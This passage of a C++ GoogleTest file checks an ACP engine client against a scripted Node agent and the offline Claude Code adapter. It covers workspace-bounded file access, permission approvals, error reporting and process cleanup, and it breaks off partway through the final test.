// The engine host against real engines: the scripted ACP agent (acp_test_agent.mjs, on the ACP
// TypeScript SDK) and the real Claude Code adapter, both from tests/node.
#include <fmt/ranges.h>
#include <gtest/gtest.h>
#include <signal.h>

#include <future>
#include <thread>

#include "support/fake_engine.hpp"
#include "support/fake_model.hpp"
#include "support/processes.hpp"
#include "vn_base/fs.hpp"
#include "vn_engine/client.hpp"
#include "vn_engine/session.hpp"

namespace vn_engine {
namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;
using testing::RecordingApprover;

// The alternate form puts the failing method or action in front of the reason on one line, such as
// "session/prompt: engine exited (exit status 3)". The tests compare this text whole.
std::string error_text(const vn::Error& e) {
  return fmt::format("{:#}", e);
}

// Text that does not parse marks the test as failed but does not end it: a default Json comes back
// and the caller goes on with it.
vn::Json json(std::string_view text) {
  auto parsed = vn::parse_json(text);
  EXPECT_TRUE(parsed) << text;
  return parsed ? *parsed : vn::Json();
}

// Falls back on the current folder when the variable is not set. EnvironmentFolderAndFailures also
// expects an engine to see this same value in its own environment, so that test needs the variable
// set.
fs::path source_dir() {
  return fs::path(vn::env_var("VN_SOURCE_DIR").value_or("."));
}

// The bare name "node" is looked up on the PATH, while the script goes as a full path under the
// source folder, because the engine runs with the workspace as its current folder.
EngineSpec test_agent() {
  return EngineSpec{.name = "Test agent",
                    .command = "node",
                    .args = {(source_dir() / "vn_engine/test/acp_test_agent.mjs").string()}};
}

// A prompt for the scripted agent: its steps as the one text block.
std::vector<vn::Json> steps(std::string_view json_steps) {
  // The steps stay a string and are not parsed on this side, so a mistake in them shows up only
  // once the agent has the prompt.
  return {vn::Json{{"type", "text"}, {"text", std::string(json_steps)}}};
}

// A started engine with its events and a workspace folder.
struct EngineRun {
  // Members are destroyed in reverse order, so the folder, declared first, outlives the client and
  // the queue of events.
  vn::TempDir dir = *vn::TempDir::create("vn-engine-itest");
  // Resolved through symlinks because the tests compare paths as text, both with the agent's
  // current folder and with the paths in the workspace errors.
  fs::path base = fs::canonical(dir.path());
  // The workspace is one level below the temporary folder, which leaves base for files that must
  // lie outside the workspace, such as outside.txt, yet still belong to this run.
  fs::path ws = base / "ws";
  std::shared_ptr<RecordingApprover> approver;
  std::shared_ptr<AcpClient> client;
  vn::Receiver<AcpEvent> events;

  // The variables in extra go to the engine on top of those in the spec. The decision is what the
  // approver answers to the permission requests of this run.
  explicit EngineRun(EngineSpec spec, std::vector<std::pair<std::string, std::string>> extra = {},
                     Decision decision = Decision::AllowOnce) {
    // Writing to an engine that has already died raises SIGPIPE, which by default would end the
    // whole test program instead of giving an error that a test can check.
    vn::ignore_sigpipe();
    fs::create_directories(ws);
    approver = std::make_shared<RecordingApprover>(decision);
    // The sending end moves into the client below, so this run keeps just the receiving end.
    auto [tx, rx] = vn::channel<AcpEvent>();
    events = std::move(rx);
    auto started = AcpClient::spawn(spec, ws, extra, std::move(tx), approver);
    // The streamed part is evaluated only when the check fails, so error() is not asked of a
    // successful result.
    EXPECT_TRUE(started) << error_text(started.error());
    // A constructor cannot use the ASSERT macros, which return from the function. After a failed
    // start the client stays null, and so the tests check run.client before they use it.
    if (started) client = std::move(*started);
  }

  // Everything queued now (the events of a prompt are all queued once it has returned).
  std::vector<AcpEvent> drain() {
    // try_recv does not wait: the loop ends at the first moment the queue is empty. An event that
    // may still be on its way needs recv_timeout instead.
    std::vector<AcpEvent> out;
    while (auto e = events.try_recv()) out.push_back(std::move(*e));
    return out;
  }

  // The JSON that the agent reported in its message chunks.
  std::vector<vn::Json> reports() {
    // Empties the whole queue and drops events other than message chunks. Each chunk has to hold
    // one complete JSON document, since chunks are parsed one by one and not joined.
    std::vector<vn::Json> out;
    for (const auto& e : drain()) {
      if (auto chunk = e.get<AcpEvent::MessageChunk>()) out.push_back(json(chunk->text));
    }
    return out;
  }

  // Opens a session, failing the test when it cannot.
  std::string open_session() {
    // Uses EXPECT because the function returns a value, which ASSERT does not allow. After a
    // failure the caller gets an empty id and goes on.
    auto init = client->initialize();
    EXPECT_TRUE(init) << error_text(init.error());
    auto session = client->new_session(ws, {});
    EXPECT_TRUE(session) << error_text(session.error());
    return session ? session->first : std::string();
  }
};

// Plays one session from initialize to the last prompt and checks it from both ends: first the
// events on our side, then the requests as the agent received them.
TEST(EngineTestAgent, WholeSessionTurnsUpdatesIntoEvents) {
  EngineRun run(test_agent());
  ASSERT_TRUE(run.client);
  auto init = run.client->initialize();
  ASSERT_TRUE(init) << error_text(init.error());
  EXPECT_EQ((*init)["agentInfo"]["name"], "test-agent");

  // Nothing has to listen at this address: the test only checks that the entry reaches the agent
  // unchanged in the parameters of session/new.
  vn::Json server = json(R"({"name":"vn","type":"http","url":"http://127.0.0.1:9/mcp/k","headers":[]})");
  auto session = run.client->new_session(run.ws, {server});
  ASSERT_TRUE(session) << error_text(session.error());
  // Both names refer into session. The result is passed back to set_mode, model_options and
  // set_model, which take the modes and models on offer from it.
  const auto& [id, result] = *session;
  EXPECT_EQ(id, "session-1");

  // The mode "plan" is accepted and "bypassPermissions" is refused. The refusal is made on our
  // side: the list of received requests below holds no set_mode for it.
  EXPECT_TRUE(run.client->set_mode(id, result, "plan"));
  EXPECT_FALSE(run.client->set_mode(id, result, "bypassPermissions"));
  EXPECT_EQ(model_options(result), (std::vector<ModelOption>{{"opus", "Opus", "The big one"},
                                                             {"sonnet", "Sonnet", "The everyday one"}}));
  // The model is matched without regard to case, and the call returns the agent's own spelling:
  // "SONNET" gives "sonnet", which is also the value the agent receives.
  auto model = run.client->set_model(id, result, "SONNET");
  ASSERT_TRUE(model) << error_text(model.error());
  EXPECT_EQ(*model, "sonnet");

  // The line that is not JSON lies between two good updates. It has to be skipped without an event
  // and without ending the connection, so that "Hello" after it still arrives.
  auto stop = run.client->prompt_blocks(id, steps(R"([
    {"update":{"sessionUpdate":"agent_thought_chunk","content":{"type":"text","text":"thinking"}}},
    {"raw":"not json at all"},
    {"update":{"sessionUpdate":"agent_message_chunk","content":{"type":"text","text":"Hello"}}},
    {"update":{"sessionUpdate":"tool_call","toolCallId":"t1","title":"Edit a.txt","kind":"edit","status":"pending",
               "content":[{"type":"diff","path":"/ws/a.txt","oldText":"x","newText":"y"}],
               "rawInput":{"command":["git","status"]}}},
    {"update":{"sessionUpdate":"tool_call_update","toolCallId":"t1","status":"completed",
               "content":[{"type":"content","content":{"type":"text","text":"done"}}]}},
    {"update":{"sessionUpdate":"plan","entries":[{"content":"read","priority":"high","status":"completed"},
                                                 {"content":"write","priority":"low","status":"pending"}]}},
    {"update":{"sessionUpdate":"usage_update","used":10,"size":100,
               "_meta":{"_claude/rateLimit":{"status":"allowed"},"_claude/origin":{"kind":"task-notification"}}}},
    {"stop":"max_tokens"}])"));
  ASSERT_TRUE(stop) << error_text(stop.error());
  EXPECT_EQ(*stop, "max_tokens");

  // What is kept of each update: the command array is joined with spaces into "git status", the
  // nested content block gives "done", a plan keeps the text of its entries, and usage keeps the
  // rate limit and the origin from _meta but not the used and size numbers.
  std::vector<AcpEvent> want = {
      AcpEvent::ThoughtChunk{"thinking"},
      AcpEvent::MessageChunk{"Hello"},
      AcpEvent::ToolCall{.id = "t1",
                         .title = "Edit a.txt",
                         .kind = "edit",
                         .status = "pending",
                         .diffs = {{"/ws/a.txt", "x", "y"}},
                         .command = "git status"},
      AcpEvent::ToolCallUpdate{.id = "t1", .status = "completed", .text = "done"},
      AcpEvent::Plan{{"read", "write"}},
      AcpEvent::Usage{json(R"({"status":"allowed"})"), "task-notification"},
  };
  // The comparison covers the order of the events as well. It also empties the queue, so the
  // report that follows is the one chunk left to read.
  EXPECT_EQ(run.drain(), want);

  // What the agent received, in order: the default mode came with the session.
  auto report = run.client->prompt_blocks(id, steps(R"([{"report":true}])"));
  ASSERT_TRUE(report);
  auto reports = run.reports();
  ASSERT_EQ(reports.size(), 1u);
  std::vector<std::string> methods;
  for (const auto& r : reports[0]["received"]) {
    // Adds the one parameter that tells similar requests apart: modeId for set_mode, else value
    // for set_config_option, else nothing. So initialize becomes "initialize " with a trailing
    // space.
    methods.push_back(fmt::format("{} {}", r["method"].get<std::string>(),
                                  r["params"].value("modeId", r["params"].value("value", ""))));
  }
  // The last session/prompt is the report request itself, which the agent had already recorded
  // when it answered.
  EXPECT_EQ(methods, (std::vector<std::string>{"initialize ", "session/new ", "session/set_mode default",
                                               "session/set_mode plan", "session/set_config_option sonnet",
                                               "session/prompt ", "session/prompt "}));
  // Index 1 is session/new, as the order checked above shows.
  const vn::Json& opened = reports[0]["received"][1]["params"];
  EXPECT_EQ(opened["cwd"], run.ws.string());
  EXPECT_EQ(opened["mcpServers"][0]["url"], "http://127.0.0.1:9/mcp/k");
}

// Here the agent sends the requests: files are read and written by our side within the workspace,
// and permissions are decided by the approver. Each step reports the answer the agent got, so
// reports[0] to reports[5] follow the order of the steps.
TEST(EngineTestAgent, FileAndPermissionRequestsReachOurHandlers) {
  EngineRun run(test_agent());
  ASSERT_TRUE(run.client);
  auto id = run.open_session();
  ASSERT_TRUE(vn::write_file_atomic(run.ws / "notes.txt", "one\ntwo\nthree\n"));
  ASSERT_TRUE(vn::write_file_atomic(run.base / "outside.txt", "keep\n"));
  // A link whose own path is inside the workspace but whose target is not. A check on the path as
  // written would let the write through.
  fs::create_symlink(run.base / "outside.txt", run.ws / "escape");

  // The text goes through fmt::format, so a literal brace is doubled, and {0} stands for the
  // workspace folder.
  auto stop = run.client->prompt_blocks(id, steps(fmt::format(R"([
    {{"request":"fs/read_text_file","params":{{"path":"{0}/notes.txt","line":2,"limit":1}}}},
    {{"request":"fs/read_text_file","params":{{"path":"{0}/../outside.txt"}}}},
    {{"request":"fs/write_text_file","params":{{"path":"{0}/new.txt","content":"written"}}}},
    {{"request":"fs/write_text_file","params":{{"path":"{0}/escape","content":"overwritten"}}}},
    {{"request":"session/request_permission","params":{{
       "toolCall":{{"toolCallId":"t7","title":"Run the tests","kind":"execute","rawInput":{{"command":"npm test"}}}},
       "options":[{{"optionId":"always","name":"Always","kind":"allow_always"}},
                  {{"optionId":"once","name":"Once","kind":"allow_once"}},
                  {{"optionId":"no","name":"No","kind":"reject_once"}}]}}}},
    {{"request":"session/request_permission","params":{{
       "toolCall":{{"toolCallId":"t8"}},
       "options":[{{"optionId":"no","name":"No","kind":"reject_once"}}]}}}}])",
                                                              run.ws.string())));
  ASSERT_TRUE(stop) << error_text(stop.error());
  auto reports = run.reports();
  ASSERT_EQ(reports.size(), 6u);
  EXPECT_EQ(reports[0], json(R"({"result":{"content":"two"}})"));
  // -32603 is the internal error code of JSON-RPC. The refusal is an answer to that one request,
  // and the steps after it still run.
  EXPECT_EQ(reports[1]["error"]["code"], -32603);
  // The message names the resolved path: "ws/../outside.txt" is reported as outside.txt directly
  // under base.
  EXPECT_EQ(
      reports[1]["error"]["message"],
      fmt::format("{} is outside the workspace {}", (run.base / "outside.txt").string(), run.ws.string()));
  EXPECT_EQ(reports[2], json(R"({"result":{}})"));  // the SDK reads our null as its empty response
  EXPECT_EQ(
      reports[3]["error"]["message"],
      fmt::format("{} is outside the workspace {}", (run.base / "outside.txt").string(), run.ws.string()));
  // The choice goes by the kind of the option, not its position: AllowOnce takes "once" although
  // "always" is listed first.
  EXPECT_EQ(reports[4], json(R"({"result":{"outcome":{"outcome":"selected","optionId":"once"}}})"));
  // The approver allowed this one too, but no option of kind allow_once was offered. The answer is
  // then "cancelled" and not some other option.
  EXPECT_EQ(reports[5], json(R"({"result":{"outcome":{"outcome":"cancelled"}}})"));

  EXPECT_EQ(vn::read_file(run.ws / "new.txt").value_or(""), "written");
  // The content shows that the write through the link was refused before anything changed, not
  // just reported as an error.
  EXPECT_EQ(vn::read_file(run.base / "outside.txt").value_or(""), "keep\n");
  auto seen = run.approver->seen();
  ASSERT_EQ(seen.size(), 2u);
  EXPECT_EQ(seen[0], (PermissionRequest{"t7", "Run the tests", "execute", {}, "npm test"}));
  // A tool call with no title and kind reaches the approver as "agent action" of kind "other",
  // with no command.
  EXPECT_EQ(seen[1], (PermissionRequest{"t8", "agent action", "other", {}, std::nullopt}));
}

// A prompt that is waiting when the engine dies must return an error with the exit status, and the
// events sent before the death must still come out ahead of Exited.
TEST(EngineTestAgent, AgentDyingMidPromptFailsItThenSendsExited) {
  EngineRun run(test_agent());
  ASSERT_TRUE(run.client);
  auto id = run.open_session();
  auto stop = run.client->prompt_blocks(
      id,
      steps(R"([{"update":{"sessionUpdate":"agent_message_chunk","content":{"text":"bye"}}},{"exit":3}])"));
  ASSERT_FALSE(stop);
  EXPECT_EQ(error_text(stop.error()), "session/prompt: engine exited (exit status 3)");
  auto last = run.events.recv_timeout(30s);
  ASSERT_TRUE(last);
  EXPECT_EQ(*last, AcpEvent(AcpEvent::MessageChunk{"bye"}));
  // Waits instead of draining, because the failed prompt may return before Exited has been queued.
  last = run.events.recv_timeout(30s);
  ASSERT_TRUE(last);
  EXPECT_EQ(*last, AcpEvent(AcpEvent::Exited{}));
  // The requests that follow fail rather than wait.
  auto again = run.client->prompt_blocks(id, steps("[]"));
  EXPECT_FALSE(again);
}

// The variable makes the scripted agent leave initialize unanswered while it goes on running, so
// the time limit is what ends the call.
TEST(EngineTestAgent, InitializeWithoutAnswerFailsAtItsLimitAndSaysSo) {
  EngineRun run(test_agent(), {{"TEST_AGENT_INITIALIZE", "hang"}});
  ASSERT_TRUE(run.client);
  // The limit given here replaces the default and appears in the error text as "within 1 s".
  auto init = run.client->initialize(1s);
  ASSERT_FALSE(init);
  // A timeout can be told from other failures without reading the text: the session that the real
  // adapter refuses further down gives false here.
  EXPECT_TRUE(init.error().is_timeout());
  EXPECT_EQ(error_text(init.error()), "initialize: the engine did not answer within 1 s");
}

// An engine that dies before it answers (here once it has read the request): the failure says how
// it ended (its exit status or signal), then the last line of its standard error that reads as an
// error; log lines after it, a stack trace and blank lines are not the reason.
TEST(EngineSpawn, AnEngineThatDiesSaysHowItEndedThenItsLastErrorLine) {
  struct Case {
    std::string script;
    std::string expected;
  };
  // The first case has an npm warning before the error and blank lines after it. In the third, the
  // stack line contains the word "error" in a file name and still must not be chosen. The last
  // writes just a log line, so no reason follows the signal.
  const Case cases[] = {
      {"read -r line; echo 'npm warn exec fetching' >&2; printf 'npm error 404 Not Found - "
       "@no/such-acp\\n\\n  \\n' >&2; exit 1",
       "initialize: engine exited (exit status 1): npm error 404 Not Found - @no/such-acp"},
      {"read -r line; exit 1", "initialize: engine exited (exit status 1)"},
      {"read -r line; echo 'TypeError: x is not a function' >&2; echo '    at run (/a/error.js:1:1)' >&2; "
       "echo '[session/create] sessionId=s1 durationMs=22' >&2; exit 7",
       "initialize: engine exited (exit status 7): TypeError: x is not a function"},
      {"read -r line; echo '[session/create] sessionId=s1 durationMs=22' >&2; kill -KILL $$",
       "initialize: engine exited (signal SIGKILL)"},
  };
  for (const auto& c : cases) {
    // The shell is the engine itself, so its exit status, or the signal it sends to $$, is what
    // the client sees.
    EngineRun run(EngineSpec{.name = "Dying", .command = "sh", .args = {"-c", c.script}});
    // The start succeeds in all the cases, since the shell waits in read. The failure belongs to
    // initialize.
    ASSERT_TRUE(run.client);
    auto init = run.client->initialize();
    ASSERT_FALSE(init) << c.script;
    EXPECT_EQ(error_text(init.error()), c.expected) << c.script;
  }
}

// Checks what the engine process is given, its variables and its current folder, then the starts
// that must fail in spawn itself with the system's reason.
TEST(EngineSpawn, EnvironmentFolderAndFailures) {
  EngineSpec spec = test_agent();
  // The three layers overlap on purpose: A is set just by the spec, while B is set by the spec and
  // twice in extra. The last value wins, so B ends as "second".
  spec.env = {{"VN_TEST_A", "spec"}, {"VN_TEST_B", "spec"}};
  EngineRun run(spec, {{"VN_TEST_B", "first"}, {"VN_TEST_B", "second"}});
  ASSERT_TRUE(run.client);
  auto id = run.open_session();
  auto stop = run.client->prompt_blocks(
      id, steps(R"([{"env":"VN_TEST_A"},{"env":"VN_TEST_B"},{"env":"VN_SOURCE_DIR"},{"cwd":true}])"));
  ASSERT_TRUE(stop) << error_text(stop.error());
  auto reports = run.reports();
  ASSERT_EQ(reports.size(), 4u);
  EXPECT_EQ(reports[0]["env"], "spec");
  EXPECT_EQ(reports[1]["env"], "second");
  EXPECT_EQ(reports[2]["env"], source_dir().string());  // the workbench's own environment passes on
  EXPECT_EQ(reports[3]["cwd"], run.ws.string());

  // A full path that does not exist, a name not on the PATH, and a good command with a missing
  // folder. The third names the command in its error too, although it is the folder that is
  // missing.
  struct Case {
    EngineSpec spec;
    fs::path root;
    std::string error;
  } cases[] = {
      {{.name = "Missing", .command = "/nonexistent/engine"},
       run.ws,
       "start Missing (/nonexistent/engine): No such file or directory"},
      {{.name = "Nowhere", .command = "no-such-engine-anywhere"},
       run.ws,
       "start Nowhere (no-such-engine-anywhere): No such file or directory"},
      {test_agent(), run.ws / "gone", "start Test agent (node): No such file or directory"},
  };
  for (const auto& c : cases) {
    // A new channel for each case, because spawn takes the sending end over.
    auto [tx, rx] = vn::channel<AcpEvent>();
    auto r = AcpClient::spawn(c.spec, c.root, {}, std::move(tx), std::make_shared<RecordingApprover>());
    ASSERT_FALSE(r);
    EXPECT_EQ(error_text(r.error()), c.error);
  }
}

// Stopping must reach the whole process group, also when a member ignores SIGTERM, and the waiting
// prompt must return with the signal that ended the engine.
TEST(EngineKill, EndsTheEngineAndEverythingItStarted) {
  // The agent starts a child that ignores SIGTERM; in the second case the agent ignores it too.
  for (bool agent_ignores_term : {false, true}) {
    SCOPED_TRACE(agent_ignores_term ? "agent ignores SIGTERM" : "agent obeys SIGTERM");
    EngineRun run(test_agent());
    ASSERT_TRUE(run.client);
    auto id = run.open_session();
    // The engine leads its own process group, so its pid is also the group's id. That is how its
    // child is found and counted below.
    pid_t group = run.client->pid();
    ASSERT_GT(group, 0);
    // The hang step leaves the prompt unanswered, so it waits on a thread of its own while this
    // one calls kill.
    auto prompt = std::async(std::launch::async, [&] {
      return run.client->prompt_blocks(
          id, steps(agent_ignores_term ? R"([{"ignoreTerm":true},{"spawn":true},{"hang":true}])"
                                       : R"([{"spawn":true},{"hang":true}])"));
    });
    // The steps run in order, so once the child's pid arrives, an agent told to ignore SIGTERM is
    // already doing so.
    auto reported = run.events.recv_timeout(30s);
    ASSERT_TRUE(reported);
    auto chunk = reported->get<AcpEvent::MessageChunk>();
    ASSERT_TRUE(chunk);
    pid_t grandchild = json(chunk->text)["pid"].get<pid_t>();
    EXPECT_EQ(testing::process_group_of(grandchild), group);
    // The agent and its child. Checking both before the kill keeps the check for an empty group
    // from passing on a child that had not started.
    EXPECT_EQ(testing::live_members(group).size(), 2u);

    // An agent that obeys goes with SIGTERM, but its child ignores that signal, so SIGKILL has to
    // reach the group even after its leader has gone.
    run.client->kill();
    auto stop = prompt.get();
    ASSERT_FALSE(stop);
    // Stopped: ended by the signal that reached it.
    EXPECT_EQ(error_text(stop.error()), agent_ignores_term
                                            ? "session/prompt: engine exited (signal SIGKILL)"
                                            : "session/prompt: engine exited (signal SIGTERM)");
    // The agent's end does not mean that the child is gone too, so the group is watched until it
    // is empty.
    EXPECT_TRUE(testing::wait_until_gone(group, 30s))
        << fmt::format("left: {}", testing::live_members(group));
    // Again: harmless.
    run.client->kill();
  }
}

// A shell tool's command runs in a session of its own; when the engine dies (kill -9) or is
// stopped, the command and its child go with it. A daemon the engine set apart outside any
// command is not the engine's command and lives on.
TEST(EngineKill, TheCommandsItSetApartGoWithTheEngine) {
  // In the first round the engine gets no chance to tidy up, so the cleanup cannot depend on it.
  // In the second it is stopped through the client.
  for (bool killed_outright : {true, false}) {
    SCOPED_TRACE(killed_outright ? "engine killed with SIGKILL" : "engine stopped");
    EngineRun run(test_agent());
    ASSERT_TRUE(run.client);
    auto id = run.open_session();
    // The path is put into the script with dump(), which adds the quotes and escapes that JSON
    // needs.
    const fs::path daemon_file = run.base / "daemon.pid";
    // The daemon is set apart a while before the execute call opens, as a session's earlier
    // work would leave it: the engine's descendants are looked at between calls too.
    const std::string script = R"([{"daemon":)" + vn::Json(daemon_file.string()).dump() +
                               R"(},{"sleep":3000},{"run":"sleep 300 & wait"},{"hang":true}])";
    auto prompt = std::async(std::launch::async, [&] { return run.client->prompt_blocks(id, steps(script)); });
    // Zero means not reported yet.
    pid_t command = 0, daemon = 0;
    std::optional<pid_t> listed;
    const auto deadline = std::chrono::steady_clock::now() + 30s;
    // The agent's own report of the command and the client's CommandGroup event may come in either
    // order, so the loop waits for both. The daemon needs no place in the condition, as its step
    // comes before the command's. The short wait inside lets the deadline be looked at again.
    while ((!listed || command == 0) && std::chrono::steady_clock::now() < deadline) {
      auto e = run.events.recv_timeout(1s);
      if (!e) continue;
      if (auto chunk = e->get<AcpEvent::MessageChunk>()) {
        const vn::Json j = json(chunk->text);
        if (j.contains("command")) command = j["command"].get<pid_t>();
        if (j.contains("daemon")) daemon = j["daemon"].get<pid_t>();
      } else if (auto group = e->get<AcpEvent::CommandGroup>()) {
        listed = group->group;
      }
    }
    ASSERT_GT(command, 0);
    ASSERT_GT(daemon, 0);
    ASSERT_TRUE(listed) << "the command's group was never reported";
    // The leader of a group has the group's id as its pid, so the listed group must equal the pid
    // that the agent reported.
    EXPECT_EQ(*listed, command) << "the command leads a group of its own";
    EXPECT_EQ(testing::process_group_of(command), command);
    // bash and its sleep.
    ASSERT_TRUE([&] {
      // The command is reported as soon as it starts, and its sleep appears a little later.
      // Without this wait the test could end the engine before there is a child to clean up.
      const auto until = std::chrono::steady_clock::now() + 30s;
      while (testing::live_members(command).size() < 2 && std::chrono::steady_clock::now() < until)
        std::this_thread::sleep_for(20ms);
      return testing::live_members(command).size() >= 2;
    }());

    // Sent to the engine's pid alone, not to its group and not through the client, as if something
    // else had killed it.
    if (killed_outright)
      ASSERT_EQ(::kill(run.client->pid(), SIGKILL), 0);
    else
      run.client->kill();
    auto stop = prompt.get();
    ASSERT_FALSE(stop);
    // The command is not in the engine's group, so ending that group would not be enough: its own
    // group has to be ended as well.
    EXPECT_TRUE(testing::wait_until_gone(command, 10s))
        << fmt::format("left of the command: {}", testing::live_members(command));
    // A process group is found only for a process that still exists. The daemon has outlived the
    // engine at this point, so the test ends it itself below.
    EXPECT_TRUE(testing::process_group_of(daemon).has_value()) << "the daemon was not the engine's command";
    ::kill(daemon, SIGKILL);
  }
}

// No call to kill here: the end of the inner scope releases the client, and that alone must stop
// the engine.
TEST(EngineKill, DestroyingTheClientStopsTheEngine) {
  // Kept outside the inner scope because the client, which knows the pid, is gone when the group
  // is checked.
  pid_t group = -1;
  {
    EngineRun run(test_agent());
    ASSERT_TRUE(run.client);
    ASSERT_TRUE(run.client->initialize());
    group = run.client->pid();
    EXPECT_EQ(testing::live_members(group).size(), 1u);
  }
  EXPECT_TRUE(testing::wait_until_gone(group, 30s));
}

// The real Claude Code adapter, started from tests/node without the network.
EngineSpec real_adapter() {
  // Started by its path in the installed node_modules, so the adapter must have been installed
  // under tests/node beforehand.
  return EngineSpec{.name = "Claude Code",
                    .command = (source_dir() / "tests/node/node_modules/.bin/claude-agent-acp").string()};
}

// A temporary HOME keeps the adapter away from the settings and login of whoever runs the tests.
// Callers may add a second ANTHROPIC_BASE_URL at the end to reach a fake model, since the later of
// two equal names wins.
std::vector<std::pair<std::string, std::string>> offline_env(const fs::path& home) {
  return {{"HOME", home.string()},
          {"IS_SANDBOX", "1"},
          {"CLAUDE_CODE_DISABLE_NONESSENTIAL_TRAFFIC", "1"},
          {"ANTHROPIC_API_KEY", "sk-test-offline"},
          // Nothing listens here: any request to a model fails fast instead of leaving the machine.
          {"ANTHROPIC_BASE_URL", "http://127.0.0.1:9"}};
}

TEST(EngineRealAdapter, InitializesAndOpensASessionOffline) {
  // Declared before the run, so the home folder is still there while the engine is being stopped.
  auto home = vn::TempDir::create("vn-engine-home");
  ASSERT_TRUE(home);
  EngineRun run(real_adapter(), offline_env(home->path()));
  ASSERT_TRUE(run.client);
  auto init = run.client->initialize();
  ASSERT_TRUE(init) << error_text(init.error());
  EXPECT_EQ((*init)["protocolVersion"], 1);

  // A session the adapter refuses comes back as its error under the method, not as a wait.
  auto refused = run.client->new_session("relative/folder", {});
  ASSERT_FALSE(refused);
  // The start of the text is ours and is checked exactly. The rest is the adapter's own wording,
  // so just the refused path is looked for in it.
  EXPECT_TRUE(error_text(refused.error()).starts_with("session/new: ")) << error_text(refused.error());
  EXPECT_NE(error_text(refused.error()).find("relative/folder"), std::string::npos)
      << error_text(refused.error());
  EXPECT_FALSE(refused.error().is_timeout());

  // Without an account the adapter still opens a session, with its modes and models.
  auto session = run.client->new_session(run.ws, {});
  ASSERT_TRUE(session) << error_text(session.error());
  const auto& [id, result] = *session;
  EXPECT_FALSE(id.empty());
  EXPECT_TRUE(run.client->set_mode(id, result, "plan"));
  auto models = model_options(result);
  // Looks for one model instead of comparing the list, which comes from the real adapter and not
  // from a script.
  EXPECT_TRUE(std::ranges::any_of(models, [](const ModelOption& m) { return m.value == "sonnet"; }));
  // The same matching as with the scripted agent: "Sonnet" is accepted and the adapter's value
  // "sonnet" comes back.
  auto model = run.client->set_model(id, result, "Sonnet");
  ASSERT_TRUE(model) << error_text(model.error());
  EXPECT_EQ(*model, "sonnet");

  pid_t group = run.client->pid();
  run.client->kill();
  EXPECT_TRUE(testing::wait_until_gone(group, 30s)) << fmt::format("left: {}", testing::live_members(group));
}

// The real adapter ended under it: the reason says how it ended, and never its log lines
// ("[session/create] …"); a crash of its runtime gives the runtime's error line.
TEST(EngineRealAdapter, ItsEndSaysHowItEndedThenItsLastErrorLine) {
  auto home = vn::TempDir::create("vn-engine-home");
  ASSERT_TRUE(home);
  {
    // The first engine has a scope of its own, so it is gone before the second one starts.
    EngineRun run(real_adapter(), offline_env(home->path()));
    ASSERT_TRUE(run.client);
    ASSERT_TRUE(run.client->initialize());
    auto session = run.client->new_session(run.ws, {});
    ASSERT_TRUE(session) << error_text(session.error());
    ASSERT_EQ(::kill(run.client->pid(), SIGKILL), 0);
    // The real adapter may have queued other events before it died, so these are passed over until
    // Exited comes or 30 seconds go by without an event.
    auto exited = run.events.recv_timeout(30s);
    while (exited && !exited->get<AcpEvent::Exited>()) exited = run.events.recv_timeout(30s);
    ASSERT_TRUE(exited);
    // A request made after the end still tells how the engine ended, now under its own method
    // name.
    auto after = run.client->new_session(run.ws, {});
    ASSERT_FALSE(after);
    // The adapter may have written an error line of its own before the kill (on a loaded machine
    // its check of the account fails first): that line follows, never one of its log lines.
    const std::string said = error_text(after.error());
    const std::string_view how = "session/new: engine exited (signal SIGKILL)";
    // After the prefix come a colon and a space, so the reason starts at how.size() + 2. A "["
    // there would mean that a log line was taken for the reason. The index is read only when the
    // prefix with both characters is present.
    EXPECT_TRUE(said == how || (said.starts_with(fmt::format("{}: ", how)) && said[how.size() + 2] != '['))
        << said;
  }
  auto env = offline_env(home->path());
  // Node loads the module named here before the adapter's own code and fails because it is
  // missing. The start itself still succeeds, and the crash shows in initialize.
  env.emplace_back("NODE_OPTIONS", "--require /nonexistent/vn-preload.js");
  EngineRun run(real_adapter(), env);
  ASSERT_TRUE(run.client);
  auto init = run.client->initialize();
  ASSERT_FALSE(init);
  EXPECT_EQ(
      error_text(init.error()),
      "initialize: engine exited (exit status 1): Error: Cannot find module '/nonexistent/vn-preload.js'");
}

// A whole session of the real adapter: a streamed answer, then a scripted file edit that asks our
// approver first. This adapter writes the file itself once allowed.
TEST(EngineRealAdapter, WholeSessionAgainstAFakeModel) {
  // The same conversation runs with both decisions. The turn must end normally in either case, and
  // just the file on disk tells them apart.
  for (Decision decision : {Decision::AllowOnce, Decision::Reject}) {
    SCOPED_TRACE(decision == Decision::AllowOnce ? "allowed" : "rejected");
    auto home = vn::TempDir::create("vn-engine-home");
    ASSERT_TRUE(home);
    vn::TempDir dir = *vn::TempDir::create("vn-engine-ws");
    // Resolved because the same path is written into the model's script and later compared with
    // the one in the permission request.
    fs::path ws = fs::canonical(dir.path());
    fs::path file = ws / "hello.txt";
    // Only the conversation's own requests offer tools; the adapter's side requests (session
    // titles) get the fallback answer.
    testing::FakeModel model(vn::Json::array({
        {{"match", {{"user", "say hello"}, {"tools", "Write"}}},
         {"content", {{{"type", "text"}, {"text", "Hello from the fake model"}}}}},
        {{"match", {{"user", "write the file"}, {"tools", "Write"}}},
         {"content",
          {{{"type", "tool_use"},
            {"name", "Write"},
            {"input", {{"file_path", file.string()}, {"content", "written by the engine\n"}}}}}}},
        {{"match", {{"tool_result", true}, {"tools", "Write"}}},
         {"content", {{{"type", "text"}, {"text", "Turn over"}}}}},
    }));
    ASSERT_FALSE(model.url().empty());
    auto env = offline_env(home->path());
    // Comes after the unreachable address from offline_env and so replaces it. The model has to be
    // running before the engine starts, since its address goes in through the environment.
    env.emplace_back("ANTHROPIC_BASE_URL", model.url());

    auto approver = std::make_shared<RecordingApprover>(decision);
    auto [tx, events] = vn::channel<AcpEvent>();
    auto started = AcpClient::spawn(real_adapter(), ws, env, std::move(tx), approver);
    ASSERT_TRUE(started) << error_text(started.error());
    auto client = *started;
    ASSERT_TRUE(client->initialize());
    auto session = client->new_session(ws, {});
    ASSERT_TRUE(session) << error_text(session.error());
    // Refers into session, which therefore has to live as long as the prompts below.
    const auto& id = session->first;

    // Joins the chunks, since a streamed answer may come in several pieces. It empties the queue
    // too, so the second call sees just the text of the second turn.
    auto text_of = [&] {
      std::string text;
      while (auto e = events.try_recv()) {
        if (auto chunk = e->get<AcpEvent::MessageChunk>()) text += chunk->text;
      }
      return text;
    };
    // The model's rule looks for "say hello" within this text, so the wording must keep that
    // phrase.
    auto stop = client->prompt_blocks(id, {vn::Json{{"type", "text"}, {"text", "Please say hello"}}});
    ASSERT_TRUE(stop) << error_text(stop.error());
    EXPECT_EQ(*stop, "end_turn");
